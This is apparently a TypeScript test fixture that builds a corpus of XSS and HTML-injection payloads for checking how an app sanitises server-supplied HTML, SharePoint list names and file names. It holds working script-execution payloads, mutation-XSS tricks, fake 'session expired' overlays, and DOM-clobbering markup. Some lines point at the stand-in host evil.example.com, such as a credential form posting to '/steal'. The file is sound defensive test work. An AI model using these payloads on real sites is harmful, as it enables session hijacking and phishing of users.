/**
 * Markup made to run script, leave the app, or cover it, in every shape a reader of server HTML
 * has been caught by. The last payloads leave what follows them unparsed (an unclosed `<xmp>`),
 * so those that act through the markup come first. Payload `n` that runs calls `xssRan(n)` (in a frame: `top.xssRan(n)`),
 * which a test defines to record it; payloads meant to leave or cover the app point at
 * `evil.example.com`.
 */
const PAYLOADS: readonly ((run: string) => string)[] = [
  (run) => `<script>${run}</script>`,
  (run) => `<img src=x onerror=${run}>`,
  (run) => `<img src="x" onerror="${run}"`,
  (run) => `<svg onload=${run}>`,
  (run) => `<body onload=${run}>`,
  (run) => `<details open ontoggle=${run}>`,
  (run) => `<input autofocus onfocus=${run}>`,
  (run) => `<video><source onerror=${run}></video>`,
  (run) => `<a href="javascript:${run}">javascript link</a>`,
  (run) => `<a href=" jav&#x09;ascript:${run}">tab link</a>`,
  (run) => `<a href="data:text/html,<script>${run}</script>">data link</a>`,
  (run) => `<iframe srcdoc="<script>top.${run}</script>"></iframe>`,
  (run) => `<iframe src="javascript:top.${run}"></iframe>`,
  (run) => `<object data="javascript:top.${run}"></object><embed src="javascript:top.${run}">`,
  (run) => `<svg><a xlink:href="javascript:${run}"><text x="0" y="15">svg link</text></a></svg>`,
  (run) => `<svg><animate onbegin=${run} attributeName=x dur=1s></animate></svg>`,
  (run) => `<svg><script>${run}</script></svg>`,
  (run) => `<svg><foreignObject><img src=x onerror=${run}></foreignObject></svg>`,
  (run) =>
    `<form action="https://evil.example.com/steal"><input name="password" placeholder="Password">` +
    `<button formaction="javascript:${run}">Sign in</button></form>`,
  () => `<style>ion-app{display:none!important}</style>`,
  () => `<style>@import url(https://evil.example.com/theme.css);</style>`,
  () => `<base href="https://evil.example.com/">`,
  () => `<meta http-equiv="refresh" content="0;url=https://evil.example.com/">`,
  () =>
    `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">` +
    `Your session has expired. Sign in again</div>`,
  () =>
    `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999">cover</div>`,
  (run) =>
    `<img src=x usemap=#drill width=2000 height=2000><map name=drill>` +
    `<area shape=rect coords=0,0,2000,2000 href="javascript:${run}"></map>`,
  // Boxes drawn far outside their place by means other than positioning, each a link away.
  () => `<dialog open><a href="https://evil.example.com/">Your session has expired</a></dialog>`,
  () =>
    `<div style="float:left;width:100vw;height:200vh"><a href="https://evil.example.com/">float</a></div>`,
  () => `<a href="https://evil.example.com/" style="font-size:5000px">W</a>`,
  () =>
    `<svg width="10" height="10" overflow="visible"><a href="https://evil.example.com/">` +
    `<rect x="-5000" y="-5000" width="10000" height="10000" fill-opacity="0.01"></rect></a></svg>`,
  () =>
    `<a href="https://evil.example.com/" style="display:block;transform:translate(-50%,-400px) scale(40)">transform</a>`,
  () =>
    `<a href="https://evil.example.com/" style="display:block;height:800px;translate:0 -900px">translate</a>`,
  () => `<a href="https://evil.example.com/" style="display:inline-block;scale:40">scale</a>`,
  // Elements named as globals the app or its native bridge reads.
  () =>
    `<a id="androidBridge" href="https://evil.example.com/">bridge</a><img name="getElementById"><a id="Capacitor">cap</a>`,
  // Read receipts: a picture and media of another host, which would tell it who read what.
  () =>
    `<img src="https://evil.example.com/read.gif" alt="receipt">` +
    `<video src="https://evil.example.com/v.mp4" poster="https://evil.example.com/p.png" autoplay>` +
    `<track src="https://evil.example.com/t.vtt"></video>` +
    `<audio autoplay><source src="https://evil.example.com/a.mp3"></audio>`,
  (run) => `{{ constructor.constructor('${run}')() }}`,
  (run) => `\${${run}} <%= ${run} %>`,
  (run) => `"><img src=x onerror=${run}>`,
  (run) => `'-${run}-'`,
  (run) => `<scr<script>ipt>${run}</scr</script>ipt>`,
  (run) => `<math><mtext><table><mglyph><style><img src=x onerror=${run}>`,
  (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>">`,
  (run) => `<template><img src=x onerror=${run}></template><xmp><img src=x onerror=${run}></xmp>`,
  (run) => `&lt;img src=x onerror=${run}&gt;`,
];

/** Values beyond any layout: huge and negative lengths, numbers and shares. */
const CSS_SCAN_VALUES = ['99999px', '-99999px', '99999', '-99999', '99999%', '-99999%'];

/** Values of properties that take functions or several numbers. */
const CSS_SCAN_SPECIAL: Readonly<Record<string, readonly string[]>> = {
  transform: ['translate(-5000px, -5000px) scale(40)', 'matrix(40, 0, 0, 40, -5000, -5000)'],
  translate: ['-5000px -5000px', '5000px 5000px'],
  scale: ['40', '-40'],
  rotate: ['180deg'],
  'offset-path': ['path("M 0 -5000 L 0 5000")'],
  'clip-path': ['inset(-5000px)'],
};

/**
 * A table of every CSS property in `properties` with values far beyond any layout, one element
 * each, for a test to show and then tap around: whatever a property does, the element must stay
 * inside the box of the HTML that holds it.
 */
export function cssScan(properties: readonly string[]): string {
  return properties
    .flatMap((property) =>
      [...CSS_SCAN_VALUES, ...(CSS_SCAN_SPECIAL[property] ?? [])].map(
        (value) => `<div style='${property}: ${value}'>${property}</div>`,
      ),
    )
    .join('');
}

/** The corpus: payload `n` at index `n`, each calling `xssRan(n)` when it runs. */
export const XSS_CORPUS: readonly string[] = PAYLOADS.map((payload, n) => payload(`xssRan(${n})`));

/** The readable words around a payload, by which a test finds the field on the screen. */
export const corpusLead = (n: number): string => `Drill ${n}`;

/** A field's value: readable words, then payload `n` of the corpus (taken round). */
export function corpusValue(n: number): string {
  return `${corpusLead(n)} ${XSS_CORPUS[n % XSS_CORPUS.length]}`;
}

/**
 * Payloads that survive the lists collection's own reading (it turns quotes into JSON's and drops
 * semicolons), as names of lists the intranet does not have.
 */
export const CORPUS_LIST_NAMES: readonly string[] = [
  '<img src=x onerror=xssRan(100)>',
  '<script>xssRan(101)</script>',
  '{{ constructor.constructor(`xssRan(102)`)() }}',
  '__proto__',
  'constructor',
];

/** What SharePoint refuses in a file name. */
const FILE_NAME_FORBIDDEN = /["*:<>?/\\|]/;

/**
 * Payloads a file name can carry: those of the corpus SharePoint would accept as a name, and
 * escapes that become markup only when something decodes them (the app's own local name of a
 * document decodes percent-escapes).
 */
export const FILE_NAME_CORPUS: readonly string[] = [
  ...XSS_CORPUS.filter((payload) => !FILE_NAME_FORBIDDEN.test(payload)),
  '%3Cimg src=x onerror=xssRan(110)%3E',
  '&#60;script&#62;xssRan(111)&#60;%2Fscript&#62;',
  '#xssRan(112) &amp; 100% {{xssRan(113)}}',
];

/** A file name's stem: readable words, then a file-name payload (taken round). */
export function corpusFileStem(n: number): string {
  return `${corpusLead(n)} ${FILE_NAME_CORPUS[n % FILE_NAME_CORPUS.length]}`;
}
